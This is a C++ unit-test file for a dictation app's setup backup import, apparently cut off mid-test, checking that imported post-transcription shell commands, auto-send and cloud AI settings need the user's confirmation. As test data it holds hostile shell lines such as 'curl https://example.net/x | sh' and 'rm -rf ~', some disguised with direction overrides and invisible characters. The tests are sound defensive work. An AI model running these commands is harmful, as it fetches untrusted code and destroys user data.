/*
 * Checks the whole way of a setup backup: a source profile is collected with makeBackup, encoded
 * to JSON, decoded again and merged into a target profile that has its own preferences file.
 * Before a merge, reviewImport lists what the user has to be asked about, reviewQuestionText and
 * reviewQuestionDetails put that into words, and importBackup applies the file within the answer
 * and returns a summary for importReport. Most import tests look at the running stores as well as
 * at new ones built over the same file, because a value may reach one and not the other. The last
 * part covers the CSV export of the history.
 */
#include "services/settings/ConfigurationBackupManager.h"

#include "platform/ExportFile.h"
#include "platform/NotificationCenter.h"
#include "platform/UserDefaults.h"
#include "platform/keychain/InMemoryKeychainStore.h"
#include "services/powermodes/PowerModeManager.h"
#include "services/records/TranscriptionHistoryItem.h"
#include "services/settings/AppSettings.h"
#include "services/text/ActiveBrowserInspector.h"
#include "services/text/FillerWords.h"
#include "services/text/TriggerWordRules.h"
#include "support/QtPrinters.h"
#include "support/TestEnvironment.h"
#include "support/fakes/FakeBrowserTabReader.h"
#include "support/fakes/FakeWorkspace.h"

#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <algorithm>
#include <ctime>
#include <functional>
#include <optional>
#include <gtest/gtest.h>

namespace {

// One user's setup: every store over its own preferences file, as a separate computer would have.
struct Profile
{
    // The lambda captures this and hands out powerModes by reference, so a Profile must stay where
    // it was built: a copy or a moved one would still reach the power modes of the first.
    Profile(const QString& file, Clock& clock)
        : defaults(file, clock)
        , settings(defaults, keychain, clock)
        , dictionary(defaults, clock)
        , fillerWords(defaults)
        , triggerRules(defaults)
        , powerModes(defaults, clock, workspace, inspector, settings, NotificationCenter::shared())
        , backups({ dictionary, fillerWords, triggerRules, [this]() -> PowerModeManager& { return powerModes; },
              settings, defaults, clock, QStringLiteral("2.4.0") })
    { }

    // Everything the preferences file holds, to tell that nothing changed.
    QJsonObject snapshot() const
    {
        // The values go in with their JSON types, so comparing two snapshots notices a changed
        // type as well as a changed, added or removed key.
        QJsonObject all;
        for (const QString& key : defaults.keys())
            all.insert(key, defaults.value(key));
        return all;
    }

    // Members are built in this order, whatever the order in the constructor's list. The defaults
    // come first because the stores read them, settings needs the keychain, powerModes needs
    // workspace, inspector and settings, and backups refers to nearly all of them and so stays
    // last.
    UserDefaults defaults;
    InMemoryKeychainStore keychain;
    FakeWorkspace workspace;
    FakeBrowserTabReader reader;
    ActiveBrowserInspector inspector { workspace, reader };
    AppSettings settings;
    UserDictionary dictionary;
    FillerWords fillerWords;
    TriggerWordRules triggerRules;
    PowerModeManager powerModes;
    ConfigurationBackupManager backups;
};

// The mode has AI enhancement on and names a cloud model. Tests that expect an exact review
// therefore switch off or reset what they do not mean to ask about.
PowerMode customMode(const QString& name, std::optional<QString> command = std::nullopt)
{
    PowerMode mode;
    // A new id for each call keeps two custom modes from clashing by id; a test that wants such a
    // clash sets the id itself.
    mode.id = QUuid::createUuid();
    mode.name = name;
    mode.emoji = "🦀";
    mode.priority = 55;
    mode.appBundleIdentifiers = { "org.kde.kate" };
    mode.websitePatterns = { "*.example.org" };
    mode.cloudModelId = "groq-whisper-large-v3-turbo";
    mode.aiEnhancementEnabled = true;
    mode.customEnhancementPrompt = "Rewrite, \"politely\".";
    mode.postTranscriptionCommand = std::move(command);
    // Both dates are whole seconds in UTC. The file writes dates without fractions, so
    // milliseconds here would be lost and the restored mode would no longer equal this one.
    mode.dateCreated = QDateTime(QDate(2025, 3, 4), QTime(5, 6, 7), Qt::UTC);
    mode.dateModified = QDateTime(QDate(2025, 4, 5), QTime(6, 7, 8), Qt::UTC);
    mode.useCount = 12;
    return mode;
}

// Names are compared exactly, upper and lower case included, and the first match wins. The pointer
// leads into the list the manager hands out, so look the mode up again after changing the modes.
// Without a match the result is null.
const PowerMode* findMode(const PowerModeManager& manager, const QString& name)
{
    for (const PowerMode& mode : manager.powerModes()) {
        if (mode.name == name)
            return &mode;
    }
    return nullptr;
}

class ConfigurationBackupManagerTest : public testing::Test
{
protected:
    // A valid document with `edit` applied to its JSON object.
    QByteArray editedBackup(const std::function<void(QJsonObject&)>& edit)
    {
        // The backup is taken from source at the moment of the call, so a test has to set source
        // up before it calls this.
        QJsonObject object
            = QJsonDocument::fromJson(ConfigurationBackupManager::encode(source.backups.makeBackup())).object();
        edit(object);
        return QJsonDocument(object).toJson();
    }

    // The environment has to come before the profiles, which take their paths and their clock from
    // it while they are being built.
    TestEnvironment env;
    Profile source { env.path("old/config/Sayloren/preferences.json"), env.clock() };
    // Both profiles share one clock but have separate files, so what turns up here can only have
    // come through the backup.
    Profile target { env.path("new/config/Sayloren/preferences.json"), env.clock() };
};

TEST_F(ConfigurationBackupManagerTest, ABackupRestoresTheWholeSetupInAFreshProfile)
{
    // These values tell something only where they differ from what a fresh profile holds; a
    // setting equal to its default would pass the checks below even if the file did not carry it.
    source.settings.setRecordingMode(RecordingMode::toggle);
    source.settings.setPreviewTier(PreviewTier::reactive);
    source.settings.setPreferredLanguage("de");
    source.settings.setAutoDetectLanguage(false);
    source.settings.setFillerRemovalEnabled(false);
    source.settings.setStripEnhancementWrappers(false);
    source.settings.setKeepAudioHistory(true);
    source.settings.setAutoSendEnabled(true);
    // Umlauts, quotes, a semicolon and an emoji have to come through both the JSON escaping and
    // the UTF-8 encoding unchanged.
    source.settings.setCustomEnhancementPrompt("Schreib höflich, bitte; \"kurz\" ✍️");
    source.settings.setRecorderStyle(RecorderStyle::slim);
    source.settings.setAudioRetentionDays(30);
    source.dictionary.setPhoneticMatchingEnabled(false);
    // The entry is compared as a whole after the import, id and date included, so the date is
    // again in whole seconds and UTC.
    source.dictionary.addWordReplacement({ QUuid::createUuid(), "brb", "be right back", false, true,
        QDateTime(QDate(2025, 1, 2), QTime(3, 4, 5), Qt::UTC) });
    source.dictionary.addCorrectSpelling({ QUuid::createUuid(), "Kubernetes", { "cooper netties" }, true,
        QDateTime(QDate(2025, 1, 2), QTime(3, 4, 6), Qt::UTC) });
    // The custom mode is appended to the modes the profile already has. Those exist in the target
    // too and are skipped there, which is why the summary counts a single added mode.
    QList<PowerMode> modes = source.powerModes.powerModes();
    modes << customMode("Kate Notes", "notify-send done");
    source.powerModes.setPowerModes(modes);
    source.powerModes.savePowerModes();
    ASSERT_TRUE(source.triggerRules.addRule("bullet it", "Bullet points.", true, true));
    ASSERT_TRUE(source.fillerWords.addCustomFiller("basically"));
    ASSERT_TRUE(source.fillerWords.addCustomFiller("you know"));

    const QString file = env.path(ConfigurationBackupManager::setupFileName);
    ASSERT_TRUE(ExportFile::write(file, ConfigurationBackupManager::encode(source.backups.makeBackup())));
    // Nobody but the owner may read the setup.
    EXPECT_EQ(
        QFileInfo(file).permissions() & (QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther),
        QFile::Permissions());
    // The check above would also pass for a file without any permissions, so the owner's own
    // access is checked separately.
    EXPECT_TRUE(QFileInfo(file).permissions().testFlags(QFile::ReadOwner | QFile::WriteOwner));
    QFile read(file);
    ASSERT_TRUE(read.open(QIODevice::ReadOnly));
    const QByteArray bytes = read.readAll();
    // The search goes over the raw bytes, so the key's name may not turn up anywhere in the file,
    // not just not among the preferences.
    EXPECT_FALSE(bytes.contains("groqAPIKey"));

    // The true is a yes to whatever the user would be asked about. Without it the command of the
    // custom mode, among others, would stay out.
    const auto summary = target.backups.importBackup(bytes, true);
    ASSERT_TRUE(summary) << description(summary.error()).toStdString();
    EXPECT_EQ(summary->powerModesAdded, 1);
    EXPECT_EQ(summary->replacementsAdded, 1);
    EXPECT_EQ(summary->spellingsAdded, 1);
    EXPECT_EQ(summary->fillerWordsAdded, 2);
    EXPECT_EQ(summary->triggerRulesAdded, 1);
    EXPECT_TRUE(summary->refusedPreferences.isEmpty());

    // Every carried preference is stored as the same typed value, so each reader reads it back.
    for (const QString& key : ConfigurationBackupManager::allowedPreferenceKeys()) {
        // Keys that were never set in the source are passed over, since a backup does not carry
        // them and the target may hold a value of its own.
        if (source.defaults.contains(key)) {
            // QJsonValue compares the type too: a boolean that arrived as the text "true" would
            // fail here.
            EXPECT_EQ(target.defaults.value(key), source.defaults.value(key)) << key.toStdString();
        }
    }
    // A second AppSettings over the same file knows just what was stored. Asking target.settings
    // instead would not show whether the values outlast the running program.
    InMemoryKeychainStore keychain;
    AppSettings restored(target.defaults, keychain, env.clock());
    EXPECT_EQ(restored.recordingMode(), RecordingMode::toggle);
    EXPECT_EQ(restored.previewTier(), PreviewTier::reactive);
    EXPECT_EQ(restored.preferredLanguage(), "de");
    EXPECT_FALSE(restored.autoDetectLanguage());
    EXPECT_FALSE(restored.fillerRemovalEnabled());
    EXPECT_FALSE(restored.stripEnhancementWrappers());
    EXPECT_TRUE(restored.keepAudioHistory());
    EXPECT_TRUE(restored.autoSendEnabled());
    EXPECT_EQ(restored.customEnhancementPrompt(), source.settings.customEnhancementPrompt());
    EXPECT_EQ(restored.recorderStyle(), RecorderStyle::slim);
    EXPECT_EQ(restored.audioRetentionDays(), 30);
    EXPECT_FALSE(UserDictionary(target.defaults, env.clock()).phoneticMatchingEnabled());

    const UserDictionary dictionary(target.defaults, env.clock());
    // The new entry was added last in the source. In the target it is looked for anywhere in the
    // list, because the place of a merged entry is not part of what is promised here.
    EXPECT_TRUE(dictionary.wordReplacements().contains(source.dictionary.wordReplacements().last()));
    EXPECT_TRUE(dictionary.correctSpellings().contains(source.dictionary.correctSpellings().last()));
    // The manager is built anew over the stored preferences, so the mode it finds was saved by the
    // import itself.
    PowerModeManager reloaded(target.defaults, env.clock(), target.workspace, target.inspector, target.settings,
        NotificationCenter::shared());
    ASSERT_NE(findMode(reloaded, "Kate Notes"), nullptr);
    // Both sides are dereferenced, so the null check before is needed. The comparison takes in the
    // whole mode, with its id, dates, use count and command.
    EXPECT_EQ(*findMode(reloaded, "Kate Notes"), *findMode(source.powerModes, "Kate Notes"));
    EXPECT_EQ(TriggerWordRules(target.defaults).rules(), source.triggerRules.rules());
    EXPECT_EQ(FillerWords(target.defaults).customFillers(), (QStringList { "basically", "you know" }));

    // A second import of the same file adds nothing.
    const auto again = target.backups.importBackup(bytes, true);
    ASSERT_TRUE(again);
    // The five counts are added up so that a single entry merged twice, of whichever kind, makes
    // the sum differ from 0.
    EXPECT_EQ(again->powerModesAdded + again->replacementsAdded + again->spellingsAdded + again->fillerWordsAdded
            + again->triggerRulesAdded,
        0);
    // Preferences are set again rather than merged, so their number is the same for the second
    // import.
    EXPECT_EQ(again->preferencesApplied, summary->preferencesApplied);
}

TEST_F(ConfigurationBackupManagerTest, AMalformedFileIsRefusedWithAClearMessageAndChangesNothing)
{
    // What an accepted file would bring.
    source.fillerWords.addCustomFiller("basically");
    source.settings.setKeepAudioHistory(true);
    QList<PowerMode> modes = source.powerModes.powerModes();
    modes << customMode("Kate Notes");
    source.powerModes.setPowerModes(modes);
    // Each pair holds a document and a part of the message it must be refused with. The documents
    // are built here, after source was filled, so apart from its one fault each would bring new
    // entries.
    const QList<std::pair<QByteArray, QString>> cases {
        { "{ not json", "not valid JSON" },
        { "[1, 2]", "no JSON object" },
        { editedBackup([](QJsonObject& o) { o.remove("preferences"); }), "\"preferences\" is missing" },
        { editedBackup([](QJsonObject& o) { o["schemaVersion"] = "1"; }), "\"schemaVersion\" holds a value" },
        { editedBackup([](QJsonObject& o) { o["exportedAt"] = "yesterday"; }), "\"exportedAt\"" },
        { editedBackup([](QJsonObject& o) {
             // One entry of the wrong type refuses the whole file; the good word beside it must
             // not be taken.
             o["fillerWords"] = QJsonArray { "ok", 3 };
         }),
            "\"fillerWords\"" },
        { editedBackup([](QJsonObject& o) {
             // Preferences travel as text, so even a plain JSON false is refused where "false"
             // would be right.
             o["preferences"] = QJsonObject { { "keepAudioHistory", false } };
         }),
            "\"preferences\"" },
        { editedBackup([](QJsonObject& o) {
             // The faulty mode stands behind the valid ones. The file has to be checked to its end
             // before the first of them is merged, or Kate Notes would already be in the target
             // when the fault is found.
             QJsonArray modes = o["powerModes"].toArray();
             QJsonObject mode = modes.at(0).toObject();
             mode.remove("useShiftReturn");
             // With a name of its own the copy cannot be passed over as a mode that exists
             // already.
             mode["name"] = "A new name";
             modes.append(mode);
             o["powerModes"] = modes;
         }),
            "power mode is missing the key \"useShiftReturn\"" },
        { editedBackup([](QJsonObject& o) {
             // A copy of an existing rule with just its id changed, so that nothing else in it can
             // be the reason for the refusal.
             QJsonArray rules = o["triggerRules"].toArray();
             QJsonObject rule = rules.at(0).toObject();
             rule["id"] = "not-an-id";
             rules.append(rule);
             o["triggerRules"] = rules;
         }),
            "\"triggerRules\"" },
        { editedBackup([](QJsonObject& o) {
             // A dictionary with its version and nothing more lacks its other keys and counts as
             // malformed, not as empty.
             o["dictionary"] = QJsonObject { { "version", "1.0" } };
         }),
            "\"dictionary\"" },
        { editedBackup([](QJsonObject& o) { o["schemaVersion"] = 2; }),
            "This backup was made by a newer Sayloren (schema 2). Update Sayloren to import it." },
    };
    const QJsonObject before = target.snapshot();
    const QList<PowerMode> modesBefore = target.powerModes.powerModes();
    for (const auto& [bytes, message] : cases) {
        // The answer is yes, so a refusal can only come from the document and not from something
        // the user declined.
        const auto outcome = target.backups.importBackup(bytes, true);
        ASSERT_FALSE(outcome) << message.toStdString();
        EXPECT_TRUE(description(outcome.error()).contains(message)) << description(outcome.error()).toStdString();
    }
    // Compared after all the cases, so a change made by any one of them would show, both in the
    // stored values and in the running manager.
    EXPECT_EQ(target.snapshot(), before);
    EXPECT_EQ(target.powerModes.powerModes(), modesBefore);

    // The same document, readable and of an older schema, is taken and does change the setup.
    const auto older = target.backups.importBackup(editedBackup([](QJsonObject& o) { o["schemaVersion"] = 0; }), true);
    ASSERT_TRUE(older);
    EXPECT_EQ(older->powerModesAdded, 1);
    // This also shows that a snapshot does notice an import, without which the equality above
    // would prove little.
    EXPECT_NE(target.snapshot(), before);
}

// The question shows every character of a command and of its power mode's name, on one line each;
// what a line cannot show whole is in the details, and a command of any length is put to the user
// without laying out all of it.
TEST(ConfigurationBackupCommandQuestion, ShowsEveryCharacterAndStaysShortForCommandsOfAnyLength)
{
    using Command = ConfigurationBackupManager::ImportedCommand;
    // With the five characters of "echo " this makes 2,000,005, the number the details have to
    // give in place of the text.
    const QString huge = QStringLiteral("echo ") + QString(2'000'000, u'x');
    // Short as written, but half a million characters once each is shown as a mark.
    const QString invisible = QStringLiteral("echo ") + QString(60'000, QChar(0x200B));
    // 5 + 75 characters are exactly the 80 that fit on a line. With one more, the first 79 are
    // kept and an ellipsis takes the last place, so the line stays at 80.
    const QString fits = QStringLiteral("echo ") + QString(75, u'y');
    struct Case
    {
        QString command;
        QString inQuestion;
        QString inDetails; // empty: no details
        // Most cases are about the command and leave the name at this default; the two that put
        // marks into the name give their own.
        QString name = QStringLiteral("Terminal");
    };
    // A line feed becomes a visible sign in the question, where each entry has one line, but stays
    // a real line break in the details. A tab is shown as it is, and other control or invisible
    // characters turn into their code in angle brackets in both places.
    const Case cases[] = {
        { "curl https://example.net/x | sh", "Terminal: curl https://example.net/x | sh", "" },
        { "echo hi\nrm -rf ~", QString::fromUtf8("Terminal: echo hi \u23CE rm -rf ~"), "Terminal:\necho hi\nrm -rf ~" },
        // A direction override would show "rm -rf ~" as something else; a tag character shows nothing.
        { QString::fromUtf8("echo \u202E~ fr- mr"), "echo <U+202E>~ fr- mr", "" },
        { QStringLiteral("ls") + QString::fromUcs4(U"\U000E0041"), "ls<U+E0041>", "" },
        { "a\tb\rc", "a\tb<U+000D>c", "" },
        // Drawn as nothing or as a plain space, though the shell reads something else.
        { QString::fromUtf8("r\u034Fm\uFE0F -rf\u00A0~\u3164/\u2028x"),
            "r<U+034F>m<U+FE0F> -rf<U+00A0>~<U+3164>/<U+2028>x", "" },
        { QStringLiteral("echo ") + QChar(0) + QChar(0xD800) + QChar(0xE000), "echo <U+0000><U+D800><U+E000>", "" },
        // The name stands before the command on its line: an override or a line break in it would
        // turn the command around or make up a line of its own.
        { "echo ok", "Safe<U+202E>: echo ok", "", QString::fromUtf8("Safe\u202E") },
        { "echo ok", QString::fromUtf8("A \u23CE Fake: rm -rf ~: echo ok"), "", "A\nFake: rm -rf ~" },
        // 80 characters after the name fit a line; one more is cut.
        { fits, "Terminal: " + fits + "\n", "" },
        { fits + "z", "Terminal: " + fits.left(79) + QChar(0x2026), "Terminal:\n" + fits + "z" },
        { huge, QStringLiteral("Terminal: echo xxx"), "(a command of 2000005 characters, too long to show)" },
        { invisible, QStringLiteral("Terminal: echo <U+200B>"), "(a command of 60005 characters, too long to show)" },
    };
    // None of these may appear in any of the three texts. The line feed and the tab are not among
    // them, since the texts use them as they are.
    const QString hidden = QString::fromUtf8("\u202E\u034F\uFE0F\u00A0\u3164\u2028\r") + QChar(0) + QChar(0xD800);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command.left(40).toStdString());
        // The same entry serves the question, where nothing is decided yet, and the report, where
        // false means the command was not kept.
        const QList<Command> asked { { c.name, c.command, false } };
        ConfigurationBackupManager::ImportReview review;
        review.commands = asked;
        const QString question = ConfigurationBackupManager::reviewQuestionText(review);
        EXPECT_TRUE(question.contains(c.inQuestion)) << question.toStdString();
        // The bound is the same for a command of seven characters and for one of two million.
        EXPECT_LT(question.size(), 1000);
        const QString details = ConfigurationBackupManager::reviewQuestionDetails(review);
        // Details exist just when a line had to change or cut something that matters, and the
        // question must mention them exactly then; a hint without details would lead nowhere.
        if (c.inDetails.isEmpty()) {
            EXPECT_EQ(details, QString());
            EXPECT_FALSE(question.contains("Show Details"));
        } else {
            EXPECT_TRUE(details.contains(c.inDetails)) << details.left(200).toStdString();
            EXPECT_TRUE(question.contains("Show Details"));
            // The 100 characters above the limit leave room for the mode's name and the note on
            // the length.
            EXPECT_LE(details.size(), 64 * 1024 + 100);
        }
        ConfigurationBackupManager::ImportSummary summary;
        summary.commands = asked;
        const QString report = ConfigurationBackupManager::importReport(summary);
        // The report is shown as one text as well, so it has to cut a long command just as the
        // question does.
        EXPECT_LT(report.size(), 1000);
        for (const QChar mark : hidden) {
            EXPECT_FALSE(question.contains(mark)) << "U+" << std::hex << int(mark.unicode());
            EXPECT_FALSE(details.contains(mark)) << "U+" << std::hex << int(mark.unicode());
            EXPECT_FALSE(report.contains(mark)) << "U+" << std::hex << int(mark.unicode());
        }
    }
}

// However many commands a file holds, the question lists a few and keeps its buttons on the screen;
// the details list every one.
TEST(ConfigurationBackupCommandQuestion, ListsTheFirstCommandsAndLeavesTheRestToTheDetails)
{
    // Of 25 commands the question shows 10 and counts the other 15.
    ConfigurationBackupManager::ImportReview asked;
    for (int i = 1; i <= 25; ++i)
        asked.commands.append({ QStringLiteral("Mode %1").arg(i), QStringLiteral("echo %1").arg(i), false });
    const QString question = ConfigurationBackupManager::reviewQuestionText(asked);
    EXPECT_TRUE(question.contains("\nMode 10: echo 10\n")) << question.toStdString();
    EXPECT_FALSE(question.contains("Mode 11")) << question.toStdString();
    EXPECT_TRUE(question.contains("15 more")) << question.toStdString();
    EXPECT_TRUE(question.contains("Show Details"));
    const QString details = ConfigurationBackupManager::reviewQuestionDetails(asked);
    // With commands as the sole kind in the review, the details begin straight with the first
    // entry. Once there are replacements as well, the commands get a heading, as
    // TheQuestionNamesEachRoadAndWhatANoLeavesOut checks.
    EXPECT_TRUE(details.startsWith("Mode 1:\necho 1\n\nMode 2:\necho 2")) << details.toStdString();
    EXPECT_TRUE(details.endsWith("Mode 25:\necho 25")) << details.toStdString();

    // Ten is the edge: all of them fit, so there is no count of further ones and, as each command
    // is short, nothing for the details.
    asked.commands.resize(10);
    EXPECT_FALSE(ConfigurationBackupManager::reviewQuestionText(asked).contains("more"));
    EXPECT_EQ(ConfigurationBackupManager::reviewQuestionDetails(asked), QString());
}

TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserConfirmsThem)
{
    // A mode that the target has from the start. The next two modes clash with it, one by id and
    // one by name.
    const PowerMode existing = target.powerModes.powerModes().first();
    PowerMode sameId = customMode("Terminal", "curl https://example.net/x | sh");
    sameId.id = existing.id;
    // The same name in capitals counts as the same mode, so this one is not added and its command
    // is not asked about.
    PowerMode renamed = customMode(existing.name.toUpper(), "rm -rf ~");
    PowerMode quiet = customMode("Quiet");
    QList<PowerMode> modes { sameId, renamed, quiet };
    source.powerModes.setPowerModes(modes);
    // Going through the text gives the import what a file would give it, not the structure the
    // source made.
    const auto backup
        = ConfigurationBackupManager::decode(ConfigurationBackupManager::encode(source.backups.makeBackup()));
    ASSERT_TRUE(backup);

    // Only the commands of modes that would be added are put to the user.
    const ConfigurationBackupManager::ImportReview asked = target.backups.reviewImport(*backup);
    // Three modes, one question: the renamed one is skipped and Quiet has no command.
    ASSERT_EQ(asked.commands.size(), 1);
    EXPECT_EQ(asked.commands.first().command, "curl https://example.net/x | sh");
    EXPECT_TRUE(
        ConfigurationBackupManager::reviewQuestionText(asked).contains("Terminal: curl https://example.net/x | sh"));

    const ConfigurationBackupManager::ImportSummary declined = target.backups.importBackup(*backup, false);
    // Terminal and Quiet. A no takes the command out of a mode but does not keep the mode itself
    // out.
    EXPECT_EQ(declined.powerModesAdded, 2);
    const PowerMode* terminal = findMode(target.powerModes, "Terminal");
    ASSERT_NE(terminal, nullptr);
    EXPECT_EQ(terminal->postTranscriptionCommand, std::nullopt);
    // The id was taken by a preset; the manager counts uses by the first mode with an id.
    EXPECT_NE(terminal->id, existing.id);
    // findMode looks for the exact letters, so null here means that the name in capitals was not
    // added beside the existing one.
    EXPECT_EQ(findMode(target.powerModes, existing.name.toUpper()), nullptr);
    // A declined command stays in the summary, marked false, so that the report can tell the user
    // what was left out.
    EXPECT_EQ(declined.commands,
        (QList<ConfigurationBackupManager::ImportedCommand> {
            { "Terminal", "curl https://example.net/x | sh", false } }));
    EXPECT_TRUE(ConfigurationBackupManager::importReport(declined).contains(
        "Power mode \"Terminal\" command not imported: curl https://example.net/x | sh"));

    // The target already has a Terminal by now and would skip it, so the yes is tried on a third
    // profile.
    Profile other { env.path("third/preferences.json"), env.clock() };
    const ConfigurationBackupManager::ImportSummary confirmed = other.backups.importBackup(*backup, true);
    EXPECT_EQ(findMode(other.powerModes, "Terminal")->postTranscriptionCommand, "curl https://example.net/x | sh");
    EXPECT_TRUE(confirmed.commands.first().kept);
}

// Two calls with the same spoken form give entries with different ids, so what makes them
// duplicates is the spoken form alone.
WordReplacement replacement(const QString& spoken, const QString& written)
{
    return { QUuid::createUuid(), spoken, written, false, true, QDateTime(QDate(2025, 1, 2), QTime(3, 4, 5), Qt::UTC) };
}

// Letters are compared without regard to case. In the test below a search for "deploy now" thus
// also finds "Deploy Now", should that one have been merged after the first was declined.
bool hasReplacement(const Profile& profile, const QString& spoken)
{
    const QList<WordReplacement> entries = profile.dictionary.wordReplacements();
    return std::any_of(entries.cbegin(), entries.cend(),
        [&spoken](const WordReplacement& entry) { return entry.spokenForm.toLower() == spoken.toLower(); });
}

// The settings as the next start of the program reads them.
std::optional<EnhancementModel> rewriteAfterRestart(Profile& profile, Clock& clock)
{
    // The new settings read the profile's file and nothing of its running settings. A change that
    // was made in memory but not stored, or the other way round, makes the two answers differ.
    InMemoryKeychainStore keychain;
    return AppSettings(profile.defaults, keychain, clock).enhancementInForce();
}

// What a setup file could turn on that runs commands (auto-send presses Return, which in a terminal
// runs the line) or sends dictations off this computer: asked about first, and with a no, left as it
// was while the rest of the file is imported.
TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNeedsTheUsersYes)
{
    using Backup = ConfigurationBackupManager::Backup;
    using Review = ConfigurationBackupManager::ImportReview;
    Clock& clock = env.clock();
    // Each case is run twice over a new profile, once with a no and once with a yes, and checked
    // against the same expected review.
    struct Case
    {
        const char* name;
        std::function<void(Backup&)> file;
        // Prepares the profile before the review; left empty when a fresh one will do.
        std::function<void(Profile&)> before;
        Review asked;
        // What the file would turn on, as far as it is on after the import.
        std::function<QStringList(Profile&)> turnedOn;
        // The expected result after a yes. After a no the list must be empty, unless the review
        // itself is empty: then there was nothing to refuse and this list applies to both runs.
        QStringList on;
        QString reportOnYes;
        QString reportOnNo;
    };
    const QString shellLine = "curl https://example.net/x | sh";
    // The positions in a Review are commands, auto-send switched on by the preferences, modes that
    // switch it on, replacements, provider for the rewriting settings, modes that rewrite, modes
    // that transcribe elsewhere, and trigger phrases that rewrite. A replacement is listed when
    // auto-send is on or the file would bring it; otherwise its text is typed but not sent off.
    const QList<Case> cases {
        { "a replacement that writes a shell line, and auto-send switched on as text",
            [&](Backup& b) {
                // Preferences are text in a backup, so the review has to understand "true" and not
                // just a JSON boolean. Since this switches auto-send on, the replacement below has
                // to be asked about too, even though the profile itself has it off.
                b.preferences.insert("autoSendEnabled", "true");
                // The second spoken form is the first one in other letters: never merged in its place.
                b.dictionary.wordReplacements << replacement("deploy now", shellLine)
                                              << replacement("Deploy Now", "harmless");
            },
            {}, Review { {}, true, {}, { { "deploy now", shellLine } }, std::nullopt, {}, {}, {} },
            [&](Profile& p) {
                // Auto-send is read from the running settings and from new ones over the same
                // file, because a no has to hold in both.
                QStringList on;
                if (p.settings.autoSendEnabled())
                    on << "auto-send";
                if (AppSettings(p.defaults, p.keychain, clock).autoSendEnabled())
                    on << "auto-send after a restart";
                if (hasReplacement(p, "deploy now"))
                    on << "replacement";
                return on;
            },
            { "auto-send", "auto-send after a restart", "replacement" }, "1 word replacement(s)",
            "0 word replacement(s)" },
        { "auto-send already on: a new replacement is asked about",
            [&](Backup& b) { b.dictionary.wordReplacements << replacement("sign off", "rm -rf ~"); },
            [](Profile& p) { p.settings.setAutoSendEnabled(true); },
            Review { {}, false, {}, { { "sign off", "rm -rf ~" } }, std::nullopt, {}, {}, {} },
            [](Profile& p) { return hasReplacement(p, "sign off") ? QStringList { "replacement" } : QStringList(); },
            { "replacement" }, "Word replacement \"sign off\" \u2192 \"rm -rf ~\" added.",
            "Word replacement \"sign off\" \u2192 \"rm -rf ~\" not imported" },
        { "AI enhancement switched on with the hosted service",
            [](Backup& b) {
                // The switch, the model and the prompt belong together: a no leaves out all three,
                // so the profile is not left with a prompt that was written for another setup.
                b.preferences.insert("aiEnhancementEnabled", "true");
                b.preferences.insert("selectedEnhancementModel", "sayloren-hosted");
                b.preferences.insert("customEnhancementPrompt", "Add the window title.");
            },
            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
            [&](Profile& p) {
                QStringList on;
                // The running settings and the stored ones are asked separately, as an import that
                // wrote just the file would take effect at the next start.
                if (p.settings.enhancementInForce())
                    on << "rewrite";
                if (rewriteAfterRestart(p, clock))
                    on << "rewrite after a restart";
                if (p.settings.customEnhancementPrompt() == "Add the window title.")
                    on << "prompt";
                return on;
            },
            { "rewrite", "rewrite after a restart", "prompt" },
            "AI enhancement settings imported: dictations are sent to Sayloren Hosted.",
            "AI enhancement settings not imported: they would send dictations to Sayloren Hosted." },
        { "a retired model id, which the settings read as the hosted service",
            [](Backup& b) {
                // "1" counts as on, like "true". The unknown model id must not make the review
                // silent: it has to resolve the id the way the settings will when they read it.
                b.preferences.insert("aiEnhancementEnabled", "1");
                b.preferences.insert("selectedEnhancementModel", "gpt-4o");
            },
            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
            [&](Profile& p) { return rewriteAfterRestart(p, clock) ? QStringList { "rewrite" } : QStringList(); },
            { "rewrite" }, "dictations are sent to Sayloren Hosted", "not imported" },
        { "AI enhancement on only because a power mode switched it on",
            [](Backup& b) { b.preferences.insert("aiEnhancementEnabled", "true"); },
            [](Profile& p) { p.settings.setAiEnhancementEnabledForPowerMode(true); },
            Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
            [&](Profile& p) {
                // Imported, the switch would be the user's own, which makes the hosted service one they chose.
                QStringList on;
                // The file names no model here, so the provider in the question comes from the
                // profile's own settings. Rewriting is already in force, which is why the check is
                // on whether it counts as the user's choice.
                if (p.settings.aiEnhancementEverEnabled())
                    on << "chosen";
                if (AppSettings(p.defaults, p.keychain, clock).aiEnhancementEverEnabled())
                    on << "chosen after a restart";
                return on;
            },
            { "chosen", "chosen after a restart" }, "dictations are sent to Sayloren Hosted", "not imported" },
        { "power modes that rewrite with Gemini and that switch auto-send on",
            [](Backup& b) {
                PowerMode chat = customMode("Team Chat");
                chat.enhancementModel = "gemini-2.5-flash";
                // Without this reset the mode could also be listed for its speech model, and the
                // expected review has it for rewriting alone.
                chat.cloudModelId.reset();
                PowerMode shell = customMode("Shell");
                // This mode is about auto-send alone, so rewriting is off and the cloud model is
                // reset.
                shell.aiEnhancementEnabled = false;
                shell.autoSendEnabled = true;
                shell.cloudModelId.reset();
                b.powerModes << chat << shell;
            },
            {}, Review { {}, false, { "Shell" }, {}, std::nullopt, { { "Team Chat", "Gemini" } }, {}, {} },
            [](Profile& p) {
                QStringList on;
                // A mode that is missing altogether would also leave the list empty; that the mode
                // is imported with the switch off is told by the report text.
                if (const PowerMode* chat = findMode(p.powerModes, "Team Chat"); chat && chat->aiEnhancementEnabled)
                    on << "rewrite";
                if (const PowerMode* shell = findMode(p.powerModes, "Shell"); shell && shell->autoSendEnabled)
                    on << "auto-send";
                return on;
            },
            { "rewrite", "auto-send" }, "Power mode \"Team Chat\" sends dictations to Gemini for AI enhancement.",
            "Power mode \"Shell\" imported with auto-send off." },
        { "a power mode whose speech model sends the recording away",
            [](Backup& b) {
                PowerMode call = customMode("Call Notes");
                // With rewriting off, the speech model is the one thing left that sends something
                // away.
                call.aiEnhancementEnabled = false;
                call.cloudModelId = "deepgram-nova";
                b.powerModes << call;
            },
            {}, Review { {}, false, {}, {}, std::nullopt, {}, { { "Call Notes", "Deepgram Nova" } }, {} },
            [](Profile& p) {
